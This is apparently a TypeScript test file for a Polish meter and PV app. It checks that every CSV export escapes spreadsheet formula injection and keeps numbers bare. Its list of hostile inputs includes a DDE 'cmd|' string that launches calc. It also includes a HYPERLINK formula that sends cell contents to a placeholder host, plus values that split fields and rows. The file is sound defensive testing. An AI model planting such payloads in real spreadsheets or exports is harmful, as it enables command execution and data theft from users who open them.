// Every CSV file either program writes, fed with texts an attacker can put where a person's
// text goes (a board typed on the meter, a unit in an uploaded PV record, a description), and
// read back as a spreadsheet does: no cell may open with a formula sign, no text may open a
// cell or a row of its own, and numbers stay bare numbers.
import { describe, expect, it } from 'vitest';
import { komorkaCsv } from '../rdzen/wspolne/csv';
import { wynikiCsv, type WynikZapisany } from '../serwer/miernik/akcje/mierniki';
import { csvPrzebiegu } from '../app/miernik/pv/dzien-pv';
import { csvSerii } from '../rdzen/pv/eksport-unit';
import { csvHistorii } from '../app/miernik/dalmierz/historia';

/** RFC 4180 with ";" between fields, as a spreadsheet reads it: [cells, was the cell quoted][][]. */
function czytajCsv(t: string): { v: string; cytat: boolean }[][] {
  const wiersze: { v: string; cytat: boolean }[][] = [];
  let wiersz: { v: string; cytat: boolean }[] = [];
  let i = t.startsWith('\ufeff') ? 1 : 0;
  let pole = '';
  let cytat = false;
  let wCytacie = false;
  const koniecPola = () => { wiersz.push({ v: pole, cytat }); pole = ''; cytat = false; };
  for (; i < t.length; i++) {
    const c = t[i]!;
    if (wCytacie) {
      if (c === '"' && t[i + 1] === '"') { pole += '"'; i++; } else if (c === '"') wCytacie = false; else pole += c;
    } else if (c === '"' && pole === '') { wCytacie = true; cytat = true; } else if (c === ';') koniecPola();
    else if (c === '\r' && t[i + 1] === '\n') { koniecPola(); wiersze.push(wiersz); wiersz = []; i++; } else pole += c;
  }
  if (pole !== '' || wiersz.length) { koniecPola(); wiersze.push(wiersz); }
  return wiersze;
}

const WROGIE = [
  "-2+3+cmd|' /C calc'!A0",
  '=HYPERLINK("http://przyklad.invalid/?d="&A1;"kliknij")',
  '+1+1',
  '@SUM(A1:A9)',
  '\t=1+1',
  '\r=1+1',
  'RG;=1+1',
  'a"b";"=2+2',
  'linia\r\n=3+3',
  '-1+1',
];

/** The text as the spreadsheet must show it: itself, an apostrophe first when it opens with a formula sign. */
const jakoTekst = (t: string) => (/^[=+\-@\t\r]/.test(t) ? `'${t}` : t);

/** No cell of the file is a formula: each one opening with a formula sign is a bare plain number. */
function bezFormul(plik: ReturnType<typeof czytajCsv>): void {
  for (const w of plik) for (const k of w) {
    if (/^[=+\-@\t\r]/.test(k.v)) expect(k, JSON.stringify(k.v)).toEqual({ v: k.v, cytat: false });
    if (/^[=+\-@\t\r]/.test(k.v)) expect(k.v).toMatch(/^-\d+(?:,\d+)?$/);
  }
}

const wynik = (o: Partial<WynikZapisany>): WynikZapisany => ({
  board: 'RG', circuit: '1', point: '', function: 'Z L-PE', name: 'Z L-PE', value: '0.45', unit: 'Ω',
  limit: '1.8', ocena: 'Pass', ts: '2026-03-09T10:00:00.000Z', ...o,
});

describe('a hostile text in any CSV export is read back as that text and never as a formula', () => {
  describe.each(WROGIE)('%j', (wrogi) => {
    it('meter results: board, circuit, point, function, unit, limit and the meter status', () => {
      const pola: (keyof WynikZapisany)[] = ['board', 'circuit', 'point', 'function', 'unit', 'limit', 'ocena'];
      const plik = czytajCsv(wynikiCsv(pola.map((p) => wynik({ [p]: wrogi }))));
      expect(plik).toHaveLength(1 + pola.length);
      expect(plik.every((w) => w.length === 10)).toBe(true);
      bezFormul(plik);
      const kolumna = { board: 0, circuit: 1, point: 2, function: 3, unit: 6, limit: 7, ocena: 8 } as const;
      pola.forEach((p, i) => {
        const k = plik[1 + i]![kolumna[p as keyof typeof kolumna]]!;
        // A function the catalogue does not know is shown by its own text.
        expect(k.v).toContain(jakoTekst(wrogi).replace(/\r\n?/g, '\n').split('\n')[0]!);
        expect(k.cytat).toBe(true);
      });
      // The figures keep their decimal comma and stay bare.
      expect(plik[1]![5]).toEqual({ v: '0,45', cytat: false });
    });

    it('PV recording: the units and the second display\'s label from the stored record', () => {
      const { tresc } = csvPrzebiegu({ j1: wrogi, j2: wrogi, opis2: wrogi, start: 1_772_704_800, punkty: [[0, 612.4, -1.5], [1.5, 611]] });
      const plik = czytajCsv(tresc);
      expect(plik.map((w) => w.length)).toEqual([4, 4, 4]);
      bezFormul(plik);
      expect(plik[0]![2]!.v).toBe(jakoTekst(`wartosc [${wrogi}]`));
      expect(plik[0]![3]!.v).toBe(jakoTekst(`${wrogi} [${wrogi}]`));
      expect(plik[1]!.slice(1)).toEqual([{ v: '0', cytat: false }, { v: '612,4', cytat: false }, { v: '-1,5', cytat: false }]);
      expect(plik[2]![1]).toEqual({ v: '1,5', cytat: false });
    });

    it('UNI-T live series: the function text and the units', () => {
      const plik = czytajCsv(csvSerii([[0, -612.4, 8.26]], 1_772_704_800, { opis: wrogi, j1: wrogi, drugi: { opis: wrogi, j2: wrogi } }));
      expect(plik.map((w) => w.length)).toEqual([4, 4]);
      bezFormul(plik);
      expect(plik[0]![2]!.v).toBe(jakoTekst(`${wrogi} [${wrogi}]`));
      expect(plik[1]!.slice(1).map((k) => k.v)).toEqual(['0,0', '-612,4', '8,26']);
    });

    it('rangefinder history: the description', () => {
      const plik = czytajCsv(csvHistorii([{ t: Date.UTC(2026, 2, 9, 10), m: 2.5, opis: wrogi }]));
      expect(plik.map((w) => w.length)).toEqual([4, 4]);
      bezFormul(plik);
      expect(plik[1]![3]).toEqual({ v: jakoTekst(wrogi), cytat: true });
      expect(plik[1]![2]).toEqual({ v: '2,5', cytat: false });
    });
  });
});

describe('the CSV cell writer', () => {
  it.each([
    [0.45, '0,45'], [-3, '-3'], [Number.NaN, ''], [null, ''], ['', ''],
    ['0,45', '0,45'], ['-0,5', '-0,5'], ['12', '12'],
    ['>500', '">500"'], ['RG Główna', '"RG Główna"'], ['1e3', '"1e3"'], ['-', "\"'-\""], ['--1', "\"'--1\""],
    ['a"b', '"a""b"'],
  ])('%j → %s', (v, oczekiwane) => {
    expect(komorkaCsv(v)).toBe(oczekiwane);
  });
});
